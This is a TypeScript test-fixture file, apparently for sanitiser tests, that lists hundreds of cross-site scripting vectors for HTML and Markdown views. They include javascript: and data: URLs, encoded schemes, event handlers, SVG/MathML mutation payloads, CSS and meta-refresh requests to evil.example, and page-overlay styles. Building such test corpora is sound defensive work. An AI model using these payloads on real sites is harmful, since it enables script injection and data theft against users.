// Script-injection vectors for every view that shows server HTML or Markdown. Whatever runs sets
// window.__xss, tells the top page "xss" and fetches from a named host, so a vector that gets
// through is seen three ways; a vector that only loads something is seen by its request.

/** Hosts the vectors name; no request may reach them. */
export const NAMED_HOSTS = ['evil.example', 'attacker.example'];

/** What a vector runs when it gets through. */
export const RUN = "window.__xss=1,top.postMessage('xss','*'),fetch('//evil.example/ran')";
const RUN_PAGE = `<script>${RUN}</script>`;
const PAGE_B64 = btoa(RUN_PAGE);
const SVG_B64 = btoa(`<svg xmlns="http://www.w3.org/2000/svg" onload="${RUN}"><script>${RUN}</script></svg>`);

/** Addresses that run or load a page, plainly and disguised. */
const SCHEMES = [`javascript:${RUN}`, 'vbscript:msgbox(1)', `data:text/html;base64,${PAGE_B64}`];
const DISGUISED = [
  `JaVaScRiPt:${RUN}`,
  `&#106;avascript:${RUN}`,
  `&#x6A;&#x61;&#x76;&#x61;&#x73;&#x63;&#x72;&#x69;&#x70;&#x74;&#x3A;${RUN}`,
  `&#0000106&#0000097vascript:${RUN}`,
  `jav&#x09;ascript:${RUN}`,
  `jav&#x0A;ascript:${RUN}`,
  ` &#14; javascript:${RUN}`,
  `javascript&colon;${RUN}`,
  `DaTa:text/html;base64,${PAGE_B64}`,
  `data:text/html,${encodeURIComponent(RUN_PAGE)}`,
  `data:image/svg+xml;base64,${SVG_B64}`,
  `data:application/javascript,${RUN}`,
];

/** Every tag and attribute that takes an address, with "@" where the address goes. */
const ADDRESS_ATTRIBUTES = [
  '<a href="@">a</a>',
  '<map name="m"><area shape="rect" coords="0,0,50,50" href="@"></map><img usemap="#m" src="x.png">',
  '<img src="@">',
  '<img lowsrc="@" dynsrc="@" longdesc="@" src="x.png">',
  '<img srcset="@ 1x">',
  '<image src="@">',
  '<iframe src="@"></iframe>',
  '<frameset><frame src="@"></frameset>',
  '<embed src="@">',
  '<object data="@"></object>',
  '<object codebase="@" classid="clsid:x"></object>',
  '<form action="@"><input type="submit" value="go"></form>',
  '<form><button formaction="@">go</button></form>',
  '<form><input type="submit" formaction="@"></form>',
  '<input type="image" src="@">',
  '<video poster="@" src="@"></video>',
  '<audio src="@"></audio>',
  '<video><source src="@"></video>',
  '<video><track src="@"></video>',
  '<link rel="stylesheet" href="@">',
  '<link rel="import" href="@">',
  '<base href="@"><a href="/x">a</a>',
  '<table background="@"><tr><td background="@">t</td></tr></table>',
  '<body background="@">',
  '<blockquote cite="@">q</blockquote>',
  '<a ping="@" href="x">a</a>',
  '<svg><a xlink:href="@"><text y="20">a</text></a></svg>',
  '<svg><a href="@"><text y="20">a</text></a></svg>',
  '<svg><use href="@#x"></use></svg>',
  '<svg><image href="@"></image></svg>',
  '<svg><script href="@"></script></svg>',
  '<math href="@"><mi>x</mi></math>',
  '<math><maction actiontype="statusline" xlink:href="@">x</maction></math>',
  '<isindex action="@" type="image">',
  '<meta http-equiv="refresh" content="0;url=@">',
  '<p style="background:url(@)">p</p>',
];

const ATTRIBUTE_VECTORS = ADDRESS_ATTRIBUTES.flatMap((markup) => SCHEMES.map((address) => markup.split('@').join(address)));
const DISGUISED_VECTORS = ['<a href="@">a</a>', '<img src="@">', '<iframe src="@"></iframe>'].flatMap((markup) =>
  DISGUISED.map((address) => markup.split('@').join(address)),
);

const SCRIPT_TAGS = [
  RUN_PAGE,
  `<SCRIPT>${RUN}</SCRIPT>`,
  '<script src="//evil.example/x.js"></script>',
  `<script src="data:text/javascript,${RUN}"></script>`,
  `<script/x>${RUN}</script>`,
  `<script type="module">${RUN}</script>`,
  `"><script>${RUN}</script>`,
  `</p></div></body></html><script>${RUN}</script>`,
  `<!--<script>--><script>${RUN}</script>`,
  `<![CDATA[<script>${RUN}</script>]]>`,
  `<textarea><script>${RUN}</script></textarea>`,
  `<title><script>${RUN}</script></title>`,
];

const EVENT_HANDLERS = [
  `<img src=x onerror="${RUN}">`,
  `<img src=x onerror=${RUN}>`,
  `<IMG SRC=x ONERROR="${RUN}">`,
  `<img/src=x/onerror="${RUN}">`,
  `<img src="x:x" onerror="${RUN}">`,
  `<img src=x onerror  =  "${RUN}">`,
  `<body onload="${RUN}">`,
  `<body onpageshow="${RUN}">`,
  `<svg onload="${RUN}"></svg>`,
  `<svg><animate onbegin="${RUN}" attributeName="x" dur="1s"></animate></svg>`,
  `<input autofocus onfocus="${RUN}">`,
  `<select autofocus onfocus="${RUN}"></select>`,
  `<textarea autofocus onfocus="${RUN}"></textarea>`,
  `<details open ontoggle="${RUN}">d</details>`,
  `<marquee onstart="${RUN}">m</marquee>`,
  `<video><source onerror="${RUN}"></video>`,
  `<audio src=x onerror="${RUN}"></audio>`,
  `<iframe onload="${RUN}"></iframe>`,
  `<object data=x onerror="${RUN}"></object>`,
  `<style onload="${RUN}"></style>`,
  `<link rel="stylesheet" href="x.css" onload="${RUN}" onerror="${RUN}">`,
  `<p onclick="${RUN}" onmouseover="${RUN}" onpointerenter="${RUN}">hover</p>`,
  `<div id="yuanti" onanimationstart="${RUN}" style="animation:spin 1ms">a</div>`,
  `<span style="display:block;transition:1ms" ontransitionend="${RUN}">s</span>`,
  `<font color="#c24f4a" onmouseover="${RUN}">f</font>`,
  `<ruby onclick="${RUN}">字<rt onmouseover="${RUN}">zì</rt></ruby>`,
  `<img src=x onerror="${RUN}" id="content">`,
];

const SVG_AND_MATHML = [
  `<svg><script>${RUN}</script></svg>`,
  `<svg><foreignObject><img src=x onerror="${RUN}"></foreignObject></svg>`,
  `<svg><set attributeName="href" to="javascript:${RUN}"></set><a><text y="20">a</text></a></svg>`,
  `<svg><a><animate attributeName="href" values="javascript:${RUN}"></animate><text y="20">a</text></a></svg>`,
  `<svg></p><style><a id="</style><img src=1 onerror=${RUN}>">`,
  `<svg><style><img src=x onerror="${RUN}"></style></svg>`,
  `<math><mtext><table><mglyph><style><img src=x onerror="${RUN}">`,
  `<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src onerror='${RUN}'>"></style></h1>`,
  `<form><math><mtext></form><form><mglyph><style></math><img src onerror="${RUN}">`,
  `<math><mi xlink:href="data:x,<script>${RUN}</script>">m</mi></math>`,
  `<noscript><p title="</noscript><img src=x onerror=${RUN}>"></noscript>`,
  `<svg><desc><![CDATA[</desc><script>${RUN}</script>]]></svg>`,
];

const SRCDOC = [
  `<iframe srcdoc="<script>${RUN}</script>"></iframe>`,
  `<iframe srcdoc="&lt;img src=x onerror=&quot;${RUN}&quot;&gt;"></iframe>`,
  `<iframe sandbox="allow-scripts allow-same-origin" srcdoc="<script>${RUN}</script>"></iframe>`,
];

const BASE_AND_META = [
  '<base href="http://evil.example/"><img src="b.png"><a href="p">p</a>',
  `<base href="javascript:${RUN}//"><a href="/x">a</a>`,
  `<meta http-equiv="refresh" content="0;url=javascript:${RUN}">`,
  '<meta http-equiv="refresh" content="0;url=http://evil.example/refresh">',
  '<meta http-equiv="refresh" content="0; URL=\'http://attacker.example/\'">',
  '<meta http-equiv="set-cookie" content="xss=1">',
  '<meta http-equiv="Content-Security-Policy" content="script-src *">',
];

const CSS = [
  '<p style="background:url(http://evil.example/bg.png)">p</p>',
  '<p style="background-image:url(&quot;//evil.example/q.png&quot;)">p</p>',
  `<p style="background-image:url('javascript:${RUN}')">p</p>`,
  `<p style="width:expression(${RUN})">p</p>`,
  '<p style="behavior:url(http://evil.example/x.htc)">p</p>',
  '<p style="-moz-binding:url(http://evil.example/b.xml#x)">p</p>',
  '<ul><li style="list-style:url(//evil.example/l.png)">l</li></ul>',
  '<p style="background-image:image-set(\'http://evil.example/i.png\' 1x)">p</p>',
  '<p style="background-image:-webkit-image-set(url(http://evil.example/w.png) 1x)">p</p>',
  '<p style="background:\\75 rl(http://evil.example/e.png)">p</p>',
  '<p style="background:u&#92;72l(http://evil.example/f.png)">p</p>',
  '<p style="background:ur/**/l(http://evil.example/c.png)">p</p>',
  '<span style="cursor:url(http://evil.example/c.cur),auto">s</span>',
  '<p style="content:url(http://evil.example/k.png)">p</p>',
  '<p style="border-image:url(http://evil.example/b.png) 30">p</p>',
  '<p style="mask:url(http://evil.example/m.svg)">p</p>',
  '<div style="color:red;background:URL(http://attacker.example/u.png)">d</div>',
  "<style>@import 'http://evil.example/i.css';</style><p>p</p>",
  '<style>p{background:url(http://evil.example/s.png)}</style><p>p</p>',
  '<style>@font-face{font-family:x;src:url(//evil.example/f.woff)}p{font-family:x}</style><p>p</p>',
  '<link rel="stylesheet" href="http://evil.example/l.css">',
  '<link rel="preload" as="image" href="http://evil.example/p.png">',
  '<link rel="prefetch" href="http://evil.example/pf">',
  '<link rel="dns-prefetch" href="//attacker.example">',
  "<p style='background:url(http://evil.example/single.png)'>p</p>",
  '<p style=background:url(http://evil.example/unquoted.png)>p</p>',
  '<font color="red;background-image:url(https://evil.example/font.png)">f</font>',
  "<font color='#c24f4a;background:url(//evil.example/font2.png)'>f</font>",
];

/** Styles that would lay a box over the page, outside the fragment's own box. */
const LAYER = 'position:fixed;inset:0;top:0;left:0;z-index:2147483647;width:100vw;height:100vh;background:#fff';
const LAYERS = [
  `<span style="${LAYER}">s</span>`,
  `<span style='${LAYER}'>s</span>`,
  `<span style=${LAYER}>s</span>`,
  `<div style='position:absolute;top:-2000px;left:0;width:5000px;height:5000px;background:#fff'>d</div>`,
  `<p style="position:sticky;top:0;z-index:9;transform:scale(50);background:#fff">p</p>`,
  `<p style="margin-top:-3000px;min-width:100vw;height:100dvh;background:#fff">p</p>`,
  `<font color="red;position:fixed;inset:0;z-index:2147483647;width:100vw;height:100vh;background-color:#fff">f</font>`,
  '<div class="r-position-bnwqim r-u8s1d r-1d2f490 r-zchlnj r-ipm5af">d</div>',
];

// 2×2 pictures, so a shown one has a width.
const PNG = 'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAIAAAACCAIAAAD91JpzAAAAEElEQVR4nGP4z8AARAwQCgAf7gP9i18U1AAAAABJRU5ErkJggg==';
const GIF = 'data:image/gif;base64,R0lGODlhAgACAIAAAP8AAP///ywAAAAAAgACAAACAoRRADs=';

const nested = (open: string, close: string, depth: number, inner: string) => open.repeat(depth) + inner + close.repeat(depth);

/** Sizes that would push a box past its column or make it taller than the screen: by attribute, by style, by nesting, by formula. */
const SIZES = [
  '<table width="3000" border="300" cellpadding="300" cellspacing="300"><tr><td>表</td></tr></table>',
  '<table style="table-layout:fixed" width="300"><tr><td width="300">甲</td><td width="300">乙</td><td width="300">丙</td></tr></table>',
  '<table style="table-layout:fixed" width="300"><colgroup><col width="300"><col width="300"><col width="300"></colgroup><tr><td>甲</td></tr></table>',
  `<img src="${PNG}" width="5000" height="5000">`,
  '<hr width="4000" size="4000">',
  '<p style="height:1e9px">高</p>',
  '<p style="line-height:100000">行</p>',
  '<p style="min-height:100000px;padding-top:100000px;margin-bottom:100000px;vertical-align:100000px">距</p>',
  nested('<span style="font-size:500%">', '</span>', 4, '大'),
  nested('<h1><b>', '</b></h1>', 5, '大'),
  nested('<big>', '</big>', 40, '大'),
  nested('<div style="padding:0 100px">', '</div>', 8, '宽'),
  nested('<div style="margin:100px 0;padding:100px 0">', '</div>', 8, '高'),
  '<p style="font-size:100px"><span style="display:inline-block;width:18em">宽</span></p>',
  `<div style="width:max-content;white-space:nowrap">${'很长的一行字'.repeat(40)}</div>`,
  `<p style="white-space:pre">${'很长的一行字'.repeat(40)}</p>`,
  '$\\rule{70em}{70em}$',
  '前$\\kern{-30em}\\rule{10em}{10em}$后',
  '$\\raisebox{-100em}{x}$',
  '$\\rule[-100em]{1em}{1em}$',
  '$\\def\\arraystretch{200}\\begin{matrix}a\\\\b\\end{matrix}$',
];

// Markup that turns dangerous only when a view's own clean-up removes or swaps a piece of it.
const REASSEMBLED = [
  `<scrfont-sizeipt>${RUN}</scrfont-sizeipt>`,
  `<scrfont-familyipt>${RUN}</scrfont-familyipt>`,
  `<img src=x o-webkit-text-size-adjust: 100%;nerror="${RUN}">`,
  `<img src=x on<br>error="${RUN}">`,
  `<img src=x one<span style="font-weight: bold;"><br/></span>rror="${RUN}">`,
  `<sc<p><br/></p>ript>${RUN}</sc<p><br/></p>ript>`,
  `<scr<p></p>ipt>${RUN}</scr<p></p>ipt>`,
  `<img src="java<br>script:${RUN}">`,
  `<a href="jamax-width: 100%;vascript:${RUN}">a</a>`,
  `<img src="javafont-size: 1em;script:${RUN}">`,
  `<img src=x title="a" style="x"onerror="${RUN}">`,
  `<img src=x title="style=""><img src=x onerror=${RUN}>"">`,
  `<ifont-sizeframe srcdoc="<script>${RUN}</script>"></ifont-sizeframe>`,
  `<scr<script>ipt>${RUN}</scr</script>ipt>`,
  `<<script>script>${RUN}<</script>/script>`,
  `<scri<rp>(</rp>pt>${RUN}</scri<rp>(</rp>pt>`,
  `<img src=x on<rt>error="${RUN}">`,
  `<p>a<strong><br/></strong></p><img src=x onfont-style: italic;error="${RUN}">`,
  `<img src=x onfont-weight: bold;error="${RUN}">`,
  `<sc<p style="text-align:center;"></p>ript>${RUN}</script>`,
];

const MARKDOWN = [
  `[a](javascript:${RUN})`,
  `[a](JAVASCRIPT:${RUN})`,
  `[a](&#106;avascript:${RUN})`,
  `[a](vbscript:msgbox(1))`,
  `[a](data:text/html;base64,${PAGE_B64})`,
  `![a](javascript:${RUN})`,
  '![a](http://evil.example/md.png "t")'.replace('http://evil.example/md.png', `data:image/svg+xml;base64,${SVG_B64}`),
  `<javascript:${RUN}>`,
  `[a][r]\n\n[r]: javascript:${RUN}`,
  `$\\href{javascript:${RUN}}{x}$`,
  `$\\url{javascript:${RUN}}$`,
  '$\\includegraphics[height=1em]{http://evil.example/g.png}$',
  '$\\htmlStyle{background:url(http://evil.example/k.png)}{x}$',
  `$\\htmlData{onload=${RUN}}{x}$`,
  '$\\htmlClass{katex-error}{x}$',
  `\`<img src=x onerror="${RUN}">\``,
  `**<img src=x onerror="${RUN}">**`,
  '[看这里](https://evil.example/md-link)',
  '<https://evil.example/md-autolink>',
  '[看这里][r]\n\n[r]: //evil.example/md-reference',
  '[看这里](/home)',
  '![图](https://evil.example/md-picture.png)',
  '![图](//attacker.example/md-picture.png)',
];

/** Every vector, in one list. */
export const VECTORS: readonly string[] = [
  ...SCRIPT_TAGS, ...EVENT_HANDLERS, ...ATTRIBUTE_VECTORS, ...DISGUISED_VECTORS, ...SVG_AND_MATHML, ...SRCDOC,
  ...BASE_AND_META, ...CSS, ...LAYERS, ...SIZES, ...REASSEMBLED, ...MARKDOWN,
];

/** What must still show: embedded raster pictures. */
export const KEPT = `<p>图一<img src="${PNG}" alt="png">图二<img src="${GIF}" alt="gif"></p>`;
export const KEPT_PICTURES = ['data:image/png', 'data:image/gif'];

const CELLS = Array.from({ length: 400 }, (_, i) => `格${i + 1}`);
const LONG_LINE = `${'代码'.repeat(300)}行尾`;
/**
 * Text a bound once put out of sight, as HTML and as Markdown: lists nested 1,000 deep, one long
 * preformatted line and a row of 400 cells. Each ends in a word the test looks for.
 */
export const REACH = {
  html: `${'<ul><li>'.repeat(1000)}最深的项${'</li></ul>'.repeat(1000)}<pre>${LONG_LINE}</pre><table><tr>${CELLS.map((c) => `<td>${c}</td>`).join('')}</tr></table>`,
  markdown: [
    Array.from({ length: 1000 }, (_, i) => `${' '.repeat(i * 2)}- ${i === 999 ? '最深的项' : `第${i + 1}层`}`).join('\n'),
    `\`\`\`\n${LONG_LINE}\n\`\`\``,
    `| ${CELLS.join(' | ')} |\n|${' - |'.repeat(CELLS.length)}\n|${' 字 |'.repeat(CELLS.length)}`,
  ].join('\n\n'),
};
export const REACH_WORDS = ['最深的项', '行尾', '格400'];
